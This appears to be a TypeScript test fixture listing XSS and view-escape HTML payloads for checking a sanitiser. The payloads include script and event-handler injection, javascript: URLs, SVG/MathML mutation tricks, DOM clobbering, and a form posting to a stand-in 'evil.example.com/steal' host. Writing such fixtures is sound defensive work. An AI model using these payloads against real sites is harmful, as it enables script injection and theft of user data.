// Hostile HTML fragments for the pages that show cloud HTML. Each one, if it worked, would call
// `__xss(n)`, open a browser dialog, navigate the app, or cover or escape the view's box.
// `N` is replaced by the payload's number.

export const XSS_PAYLOADS: readonly string[] = [
  // scripts
  `<script>__xss(N)</script>`,
  `<script src="data:text/javascript,__xss(N)"></script>`,
  `<SCRIPT>__xss(N)</SCRIPT>`,
  `<scr<script>ipt>__xss(N)</scr</script>ipt>`,
  `<script type="module">__xss(N)</script>`,
  // event handlers
  `<img src="x" onerror="__xss(N)">`,
  `<img src=x onerror=__xss(N)//`,
  `<svg onload="__xss(N)"></svg>`,
  `<body onload="__xss(N)">`,
  `<div onmouseover="__xss(N)" style="width:100%;height:100px">hover</div>`,
  `<input autofocus onfocus="__xss(N)">`,
  `<details open ontoggle="__xss(N)"><summary>x</summary></details>`,
  `<video><source onerror="__xss(N)"></video>`,
  `<audio src="x" onerror="__xss(N)"></audio>`,
  `<marquee onstart="__xss(N)">m</marquee>`,
  `<p onclick="__xss(N)" id="tap-N">tap me</p>`,
  `<a onclick="__xss(N)" id="tap-a-N">tap me too</a>`,
  // script addresses
  `<a href="javascript:__xss(N)" id="js-link-N">javascript link</a>`,
  `<a href="JaVaScRiPt:__xss(N)">mixed-case javascript link</a>`,
  `<a href="&#106;avascript:__xss(N)">entity javascript link</a>`,
  `<a href="  javascript:__xss(N)">spaced javascript link</a>`,
  `<iframe src="javascript:__xss(N)"></iframe>`,
  `<iframe srcdoc="<script>parent.__xss(N)</script>"></iframe>`,
  `<object data="javascript:__xss(N)"></object>`,
  `<embed src="javascript:__xss(N)">`,
  `<a href="data:text/html,<script>__xss(N)</script>">data link</a>`,
  `<iframe src="data:text/html,<script>parent.__xss(N)</script>"></iframe>`,
  `<img src="javascript:__xss(N)">`,
  // SVG and MathML mutation forms
  `<svg><script>__xss(N)</script></svg>`,
  `<svg><a xlink:href="javascript:__xss(N)"><text y="20">svg link</text></a></svg>`,
  `<svg><animate onbegin="__xss(N)" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><set attributeName="onmouseover" to="__xss(N)"/></svg>`,
  `<svg><foreignObject><img src=x onerror=__xss(N)></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=__xss(N)></style></mglyph></table></mtext></math>`,
  `<math><mi xlink:href="javascript:__xss(N)">math link</mi></math>`,
  `<svg></p><style><a id="</style><img src=x onerror=__xss(N)>">`,
  `<noscript><p title="</noscript><img src=x onerror=__xss(N)>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=__xss(N)>`,
  // forms
  `<form action="javascript:__xss(N)"><button id="submit-N">send</button></form>`,
  `<button formaction="javascript:__xss(N)">go</button>`,
  `<form action="https://evil.example.com/steal"><input name="p" value="x"><input type="submit" id="steal-N"></form>`,
  `<isindex action="javascript:__xss(N)" type="image">`,
  // meta refresh and base
  `<meta http-equiv="refresh" content="0;url=javascript:__xss(N)">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example.com/">`,
  `<base href="javascript:__xss(N)//"><a href="/x">based link</a>`,
  `<base href="https://evil.example.com/">`,
  `<link rel="stylesheet" href="https://evil.example.com/x.css">`,
  // clobbering ids
  `<img name="cookie" id="cookie"><form id="location"></form><a id="__xss" href="x">clobber</a>`,
  `<form name="localStorage"><input name="getItem"></form>`,
  `<img id="root" name="root">`,
];

/** Fragments that try to leave the view's box or reach the browser's top layer. */
export const ESCAPE_PAYLOADS: readonly string[] = [
  `<style>:host{position:fixed!important;inset:0!important;z-index:99999!important;contain:none!important;background:red}</style>`,
  `<style>@import url(https://evil.example.com/x.css);</style>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:red" id="cover-N">cover</div>`,
  `<div popover id="pop-N">popover</div><button popovertarget="pop-N" id="popbtn-N">open</button>`,
  `<dialog open id="dialog-N">dialog</dialog>`,
  `<button command="show-modal" commandfor="dlg-N" id="cmdbtn-N">show</button><dialog id="dlg-N">modal</dialog>`,
];

/** A payload with its number filled in. */
export function payload(list: readonly string[], index: number, number = index): string {
  return list[index].replaceAll("N", String(number));
}
